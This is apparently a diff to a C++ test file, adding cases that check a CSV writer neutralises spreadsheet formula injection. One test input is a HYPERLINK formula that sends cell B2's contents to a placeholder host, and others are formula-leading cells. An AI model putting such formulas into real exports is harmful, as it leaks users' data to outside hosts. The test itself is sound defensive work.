@@ -103,11 +103,14 @@ TEST(MimeText, headers_stay_ascii_and_decode_to_their_text) {
     EXPECT_EQ(base64_encode("Hello, world!", 8), "SGVsbG8s\r\nIHdvcmxk\r\nIQ==\r\n");
 }
 
-TEST(CsvRecord, quotes_only_what_needs_quoting_and_guards_no_formula) {
-    EXPECT_EQ(csv_record({"a", "b c", "=1+2", "@x"}), "a,b c,=1+2,@x\r\n");
+TEST(CsvRecord, quotes_only_what_needs_quoting_and_guards_cells_a_spreadsheet_would_run) {
+    EXPECT_EQ(csv_record({"a", "b c", "1+2=3", "x@y", "'quoted"}), "a,b c,1+2=3,x@y,'quoted\r\n");
     EXPECT_EQ(csv_record({"say \"hi\"", "a,b", "line\nbreak", "cr\r"}),
               "\"say \"\"hi\"\"\",\"a,b\",\"line\nbreak\",\"cr\r\"\r\n");
     EXPECT_EQ(csv_record({"", ""}), ",\r\n");
+    EXPECT_EQ(csv_record({"=1+2", "+1", "-1", "@SUM(A1)", "\tx", "\rx"}), "'=1+2,'+1,'-1,'@SUM(A1),'\tx,\"'\rx\"\r\n");
+    EXPECT_EQ(csv_record({"=HYPERLINK(\"http://x.invalid/?d=\"&B2,\"Open\")"}),
+              "\"'=HYPERLINK(\"\"http://x.invalid/?d=\"\"&B2,\"\"Open\"\")\"\r\n");
 }
 
 TEST(Mboxrd, quotes_every_from_line_once_more_and_ends_with_an_empty_line) {
